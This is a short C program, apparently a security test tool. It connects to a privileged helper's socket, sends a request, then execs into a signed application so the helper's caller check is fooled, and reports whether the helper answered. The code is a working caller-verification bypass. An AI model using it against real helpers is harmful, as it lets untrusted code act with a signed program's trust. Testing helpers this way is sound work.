// exec_swap SOCKET PROGRAM [ARGS...]: connects to the helper, sends a probe at once (before any
// hello), then becomes PROGRAM (an execute-only copy of the signed application) keeping the
// connection open: the process the helper finds at its check is then the signed application,
// though what sent the call was not. A child it forks first keeps a copy of the connection and
// prints "answered" or "closed" for what comes back.
#include <stdio.h>
#include <string.h>
#include <sys/socket.h>
#include <sys/un.h>
#include <unistd.h>

static const char kProbe[] = "\1{\"port\":445,\"share\":\"BrantelTM\",\"user\":\"timemachine\"}";

int main(int argc, char** argv) {
    if (argc < 3) return 2;
    int fd = socket(AF_UNIX, SOCK_SEQPACKET, 0);  // no close-on-exec: the program keeps it
    struct sockaddr_un addr = {.sun_family = AF_UNIX};
    strncpy(addr.sun_path, argv[1], sizeof addr.sun_path - 1);
    if (fd < 0 || connect(fd, (struct sockaddr*)&addr, sizeof addr) != 0) {
        perror("connect");
        return 1;
    }
    if (send(fd, kProbe, sizeof kProbe - 1, MSG_NOSIGNAL) < 0) return 1;
    fflush(stdout);
    if (fork() == 0) {
        struct timeval bound = {.tv_sec = 30};
        setsockopt(fd, SOL_SOCKET, SO_RCVTIMEO, &bound, sizeof bound);
        char frame[4096];
        for (;;) {
            ssize_t n = recv(fd, frame, sizeof frame, 0);
            if (n > 0 && frame[0] == 7) continue;  // the hello
            puts(n > 0 ? "answered" : "closed");
            fflush(stdout);
            return 0;
        }
    }
    execv(argv[2], argv + 2);
    perror("execv");
    return 1;
}
